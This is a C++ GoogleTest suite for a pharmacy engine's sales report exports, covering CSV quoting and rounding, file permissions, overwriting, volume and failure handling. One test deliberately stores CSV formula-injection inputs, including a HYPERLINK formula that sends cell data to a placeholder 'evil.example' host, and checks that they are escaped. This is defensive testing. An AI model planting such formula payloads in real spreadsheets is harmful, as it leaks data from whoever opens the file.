/*
 * Runs the report exports against a real store database and checks the files they leave on disk.
 * Sales go in as raw SQL, ExportReports or WriteSalesAuditCsv writes under a temporary base
 * folder, and the tests read the results back as bytes, as parsed CSV or as fragments of HTML.
 * Between them they fix the file order, the rounding and quoting of the CSV, the access rights,
 * the replacing of old files and what survives a failed export. CSV amounts are plain numbers,
 * while the HTML pages group thousands.
 */
#include <gtest/gtest.h>
#include <sqlite3.h>

#include <cstdio>
#include <filesystem>
#include <optional>
#include <stdexcept>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "documents/ureport.h"
#include "tests/documents/comma_locale.h"
#include "tests/support/temp_folder.h"

namespace apotrax::documents {
namespace {

using apotrax::testing::ReadFile;
using apotrax::testing::StoreTest;

// The order is part of the contract: result.files is compared with this list as a whole. The CSV
// comes last, which the failure test relies on, and index 1 is picked out by position in the test
// that exports twice.
const std::vector<std::string> kFiles = {"1_closing_sales_vat_signoff.html", "2_fefo_expiry_watchlist.html",
                                         "3_controlled_drugs_register.html", "4_dispensing_sales_register.html",
                                         "dispensing_sales_audit.csv"};
// Thirteen columns ending in CRLF. The first seven and Notes are text and written in quotes; the
// five KES columns between them are bare numbers. The header itself carries no quotes.
constexpr const char* kHeader =
    "ReceiptNo,Date,ClientName,ClientPhone,Prescriber,PaymentMode,RefCode,ExemptKES,TaxableNetKES,Vat16KES,TotalKES,"
    "CostKES,Notes\r\n";

class ExportTest : public StoreTest {
 protected:
  // `values`: receipt_no, payment_mode, ref_code, client_name, client_phone, prescriber_name, exempt, taxable,
  // vat, total, cost, notes, created_at as SQL literals.
  void Sale(const std::string& values) {
    // The text is pasted into the statement as it stands, so callers quote their own literals and
    // can pass NULL or expressions such as char(10). The order follows this column list, not the
    // CSV, where the date comes second and the payment mode sixth.
    ExecSql(
        "INSERT INTO dispense_sales (receipt_no, payment_mode, ref_code, client_name, client_phone, "
        "prescriber_name, exempt_subtotal_kes, taxable_net_kes, vat16_kes, total_kes, total_cost_kes, notes, "
        "created_at) VALUES (" +
        values + ");");
  }
};

TEST_F(ExportTest, empty_store_still_writes_all_five_files_in_order) {
  const TExportResult result = ExportReports(*db, base.Path());
  // The folder is returned with its trailing slash, so file names can be appended to it directly
  // here and in the later tests.
  EXPECT_EQ(result.folder, base.File("exports/"));
  EXPECT_EQ(result.files, kFiles);
  for (const std::string& name : kFiles) EXPECT_TRUE(std::filesystem::is_regular_file(result.folder + name)) << name;

  // With no sales the CSV is exactly the header line, with no blank row or total after it.
  EXPECT_EQ(ReadFile(result.folder + "dispensing_sales_audit.csv"), kHeader);
  const struct {
    const char* file;
    const char* number;
    const char* placeholder;
  } pages[] = {
      {"1_closing_sales_vat_signoff.html", "CLS-20260615", "GRAND TOTAL VERIFIED SALES (0 Receipts)"},
      {"2_fefo_expiry_watchlist.html", "EXP-20260615", "No active batches received into inventory yet."},
      {"3_controlled_drugs_register.html", "DRG-20260615", "No controlled / prescription entries dispensed yet."},
      {"4_dispensing_sales_register.html", "REG-20260615", "No sales recorded yet."},
  };
  // Each page has its own number prefix and its own text for an empty store. The date part cannot
  // come from a sale, since none exists here.
  for (const auto& page : pages) {
    SCOPED_TRACE(page.file);
    const std::string html = ReadFile(result.folder + page.file);
    // Searching backwards from position 0 can only match at the very start, so this is a prefix
    // test: nothing, not even a blank line, may precede the doctype.
    EXPECT_EQ(html.rfind("<!DOCTYPE html>", 0), 0u);
    EXPECT_NE(html.find(page.number), std::string::npos);
    EXPECT_NE(html.find(page.placeholder), std::string::npos);
  }
}

TEST_F(ExportTest, audit_csv_quotes_every_text_and_writes_plain_two_decimal_amounts) {
  // Covers a doubled quote, a comma inside a field, a NULL reference and a line break in the
  // notes. The cost 1000.004 has to come out as 1000.00.
  Sale(
      "'PHM-0001', 'Cash', NULL, 'Mama \"Njeri\", Ltd', '', '', 1234.5, 0, 0, 1234.5, 1000.004, "
      "'first line' || char(10) || 'second line', '2026-06-01 08:00:00'");
  // Two rounding cases meet here. 0.005 is stored a hair above the half and becomes 0.01, while
  // 160000.125 is an exact half and goes to the even cent, 160000.12. AmountInWords differs on the
  // first: it expects no cents for 0.005.
  Sale(
      "'PHM-0002', 'M-Pesa Till', 'QWE,123', 'Ann', '254712345678', 'Dr \"K\"', 0.005, 1000000, 160000.125, "
      "1160000.13, -12.3, '', '2026-06-02 09:00:00'");
  // An amount that rounds to zero must lose its sign: -0.001 is written as 0.00, not -0.00.
  Sale("'PHM-0003', 'Cash', NULL, '', '', '', -0.001, 0, 0, 0, 0, '', '2026-06-03 10:00:00'");

  // The scope is optional because a machine may have no comma locale; the test then still runs
  // under the default one. Once set, it lasts to the end of the test, so the HTML register below
  // is also rendered under it.
  std::optional<testing::TCommaLocaleScope> comma;
  if (!testing::CommaLocaleName().empty()) comma.emplace(testing::CommaLocaleName());
  // Nothing in this test creates exports/fresh, so the writer has to make the missing folders
  // itself.
  const std::string path = base.File("exports/fresh/audit.csv");
  ASSERT_TRUE(WriteSalesAuditCsv(*db, path));
  // Compared byte for byte: rows end in CRLF, but the line break inside the notes stays a single
  // LF. NULL and empty text both come out as a pair of quotes.
  EXPECT_EQ(ReadFile(path),
            std::string(kHeader) +
                "\"PHM-0001\",\"2026-06-01 08:00:00\",\"Mama \"\"Njeri\"\", Ltd\",\"\",\"\",\"Cash\",\"\","
                "1234.50,0.00,0.00,1234.50,1000.00,\"first line\nsecond line\"\r\n"
                "\"PHM-0002\",\"2026-06-02 09:00:00\",\"Ann\",\"254712345678\",\"Dr \"\"K\"\"\",\"M-Pesa Till\","
                "\"QWE,123\",0.01,1000000.00,160000.12,1160000.13,-12.30,\"\"\r\n"
                "\"PHM-0003\",\"2026-06-03 10:00:00\",\"\",\"\",\"\",\"Cash\",\"\",0.00,0.00,0.00,0.00,0.00,\"\"\r\n");

  // The HTML register groups thousands where the CSV does not.
  ExportReports(*db, base.Path());
  // 1,160,000.13 is the total of the second sale alone; the three sales together come to
  // 1,161,234.63.
  const std::string register_page = ReadFile(base.File("exports/4_dispensing_sales_register.html"));
  EXPECT_NE(register_page.find(">1,234.50<"), std::string::npos);
  EXPECT_NE(register_page.find(">KES 1,160,000.13<"), std::string::npos);
}

// The rows of a CSV file as Python's csv module reads it (what spreadsheet
// scripts and importers use), each row an array of its fields.
nlohmann::json ReadWithPythonCsv(const std::string& path) {
  // Opening with newline="" leaves line endings to the csv module, so a CR or LF inside a quoted
  // field survives. The path sits in single quotes for the shell and must not contain one itself.
  const std::string command =
      "python3 -c 'import csv, json, sys; "
      "print(json.dumps(list(csv.reader(open(sys.argv[1], newline=\"\", encoding=\"utf-8\")))))' '" +
      path + "'";
  FILE* pipe = popen(command.c_str(), "r");
  // This catches only a failure to start the shell. If python3 is not installed, the shell exits
  // with an error and the pclose check below reports it.
  if (!pipe) throw std::runtime_error("cannot start python3");
  std::string out;
  char buffer[4096];
  // The output is read to its end before pclose, so the child cannot block on a full pipe.
  for (std::size_t n; (n = fread(buffer, 1, sizeof buffer, pipe)) > 0;) out.append(buffer, n);
  if (pclose(pipe) != 0) throw std::runtime_error("python3 could not read the CSV: " + out);
  return nlohmann::json::parse(out);
}

TEST_F(ExportTest, text_a_spreadsheet_would_run_as_a_formula_is_written_as_plain_text) {
  // Every text column, each opening with one of the characters that start a formula.
  Sale(
      "'=PHM-1', 'Cash', '+REF', '=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")', '+254700', '-Dr', 1, 0, 0, 1, 0, "
      "'@SUM(A1:A9)', '2026-06-01 08:00:00'");
  // Fills the gaps of the first sale: a payment mode that opens with a trigger, a leading tab and
  // a leading carriage return. The reference '-5' looks like a number but is a text column, so it
  // gets the apostrophe too.
  Sale(
      "'PHM-2', '@Cash', '-5', char(9) || 'tab', char(13) || 'cr', 'Dr = ok', -2.5, 0, 0, -2.5, 0, "
      "'plain, with = inside', '2026-06-02 08:00:00'");
  const std::string path = base.File("exports/audit.csv");
  ASSERT_TRUE(WriteSalesAuditCsv(*db, path));

  const nlohmann::json rows = ReadWithPythonCsv(path);
  // The header and two sales. The CR inside a field must not split its row, which would raise this
  // count.
  ASSERT_EQ(rows.size(), 3u);
  EXPECT_EQ(rows[1], nlohmann::json({"'=PHM-1", "2026-06-01 08:00:00",
                                     "'=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", "'+254700", "'-Dr", "Cash",
                                     "'+REF", "1.00", "0.00", "0.00", "1.00", "0.00", "'@SUM(A1:A9)"}));
  // Amounts are the engine's own numbers and keep their sign; text that only
  // holds such a character further in is left alone.
  EXPECT_EQ(rows[2], nlohmann::json({"PHM-2", "2026-06-02 08:00:00", "'\ttab", "'\rcr", "Dr = ok", "'@Cash", "'-5",
                                     "-2.50", "0.00", "0.00", "-2.50", "0.00", "plain, with = inside"}));
}

TEST_F(ExportTest, exports_are_private_to_the_user_running_the_engine) {
  ExportReports(*db, base.Path());
  // Compared for equality, so a single extra bit for group or others fails the test.
  EXPECT_EQ(std::filesystem::status(base.File("exports")).permissions(), std::filesystem::perms::owner_all);
  for (const std::string& name : kFiles) {
    SCOPED_TRACE(name);
    EXPECT_EQ(std::filesystem::status(base.File("exports/" + name)).permissions(),
              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
  }
}

TEST_F(ExportTest, exporting_again_replaces_every_file_and_keeps_the_document_numbers) {
  Sale("'PHM-0001', 'Cash', NULL, 'Ann', '', '', 10, 0, 0, 10, 5, '', '2026-06-01 08:00:00'");
  const TExportResult first = ExportReports(*db, base.Path());
  std::vector<std::string> before;
  // Only the expiry watchlist, index 1, is compared with these copies later, because a new sale
  // does not touch it.
  for (const std::string& name : kFiles) before.push_back(ReadFile(first.folder + name));

  // Stale content longer than the new files, then a second sale.
  for (const std::string& name : kFiles) testing::WriteFile(first.folder + name, std::string(200000, '#'));
  Sale("'PHM-0002', 'Cash', NULL, 'Bob', '', '', 20, 0, 0, 20, 5, '', '2026-06-02 08:00:00'");
  const TExportResult second = ExportReports(*db, base.Path());
  EXPECT_EQ(second.files, kFiles);
  for (std::size_t i = 0; i < kFiles.size(); ++i) {
    SCOPED_TRACE(kFiles[i]);
    const std::string after = ReadFile(second.folder + kFiles[i]);
    // A run of ten # signs can only be left over from the filler, since a colour in the pages has
    // just one. It would show that a file was overwritten without being cut to its new length.
    EXPECT_EQ(after.find("##########"), std::string::npos);
  }
  const std::string csv = ReadFile(second.folder + "dispensing_sales_audit.csv");
  EXPECT_EQ(csv.rfind(kHeader, 0), 0u);
  EXPECT_NE(csv.find("\"PHM-0001\""), std::string::npos);
  EXPECT_NE(csv.find("\"PHM-0002\""), std::string::npos);
  const std::string summary = ReadFile(second.folder + "1_closing_sales_vat_signoff.html");
  EXPECT_NE(summary.find(">CLS-20260615<"), std::string::npos);
  // The current month's closing (both sales), with both sales in the lifetime column.
  EXPECT_NE(summary.find("GRAND TOTAL VERIFIED SALES (2 Receipts)"), std::string::npos);
  EXPECT_NE(summary.find(">2 Receipts<"), std::string::npos);
  // Unchanged documents come out identical.
  EXPECT_EQ(ReadFile(second.folder + "2_fefo_expiry_watchlist.html"), before[1]);
}

TEST_F(ExportTest, tens_of_thousands_of_sales_are_all_listed_and_summed) {
  // 1.25 is exact in binary, so 25000 times 1.25 gives 31250.00 with no drift in the sum. All rows
  // share one timestamp, so the order checked below cannot come from the date alone.
  ExecSql(
      "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 25000) "
      "INSERT INTO dispense_sales (receipt_no, payment_mode, ref_code, client_name, exempt_subtotal_kes, "
      "total_kes, total_cost_kes, created_at) SELECT printf('PHM-%06d', i), 'Cash', NULL, '', 1.25, 1.25, 1, "
      "'2026-06-01 08:00:00' FROM n;");
  const TExportResult result = ExportReports(*db, base.Path());
  const std::string csv = ReadFile(result.folder + "dispensing_sales_audit.csv");
  std::size_t lines = 0;
  for (std::size_t at = csv.find("\r\n"); at != std::string::npos; at = csv.find("\r\n", at + 2)) ++lines;
  // 25000 sales and the header, each ending in CRLF.
  EXPECT_EQ(lines, 25001u);
  EXPECT_LT(csv.find("\"PHM-000001\""), csv.find("\"PHM-025000\""));

  const std::string register_page = ReadFile(result.folder + "4_dispensing_sales_register.html");
  EXPECT_NE(register_page.find("GRAND TOTAL (25000 Receipts)"), std::string::npos);
  EXPECT_NE(register_page.find(">KES 31,250.00<"), std::string::npos);
  // The register lists the newest receipt first, the reverse of the CSV.
  EXPECT_LT(register_page.find(">PHM-025000<"), register_page.find(">PHM-000001<"));
}

TEST_F(ExportTest, a_file_system_failure_is_thrown_and_earlier_files_remain) {
  // The CSV's place is taken by a folder: the four pages are written, then the export fails.
  std::filesystem::create_directories(base.File("exports/dispensing_sales_audit.csv"));
  // A folder cannot be opened as a file for writing. The pages already written are kept, as the
  // export does not roll back.
  EXPECT_THROW(ExportReports(*db, base.Path()), std::exception);
  EXPECT_TRUE(std::filesystem::is_regular_file(base.File("exports/4_dispensing_sales_register.html")));

  // The export folder's place is taken by a file.
  testing::TTempFolder other;
  testing::WriteFile(other.File("exports"), "not a folder");
  EXPECT_THROW(ExportReports(*db, other.Path()), std::exception);
  // The CSV writer returns a bool, but a path that cannot be created is reported by an exception,
  // not by false.
  EXPECT_THROW(WriteSalesAuditCsv(*db, other.File("exports/audit.csv")), std::exception);
}

}  // namespace
}  // namespace apotrax::documents
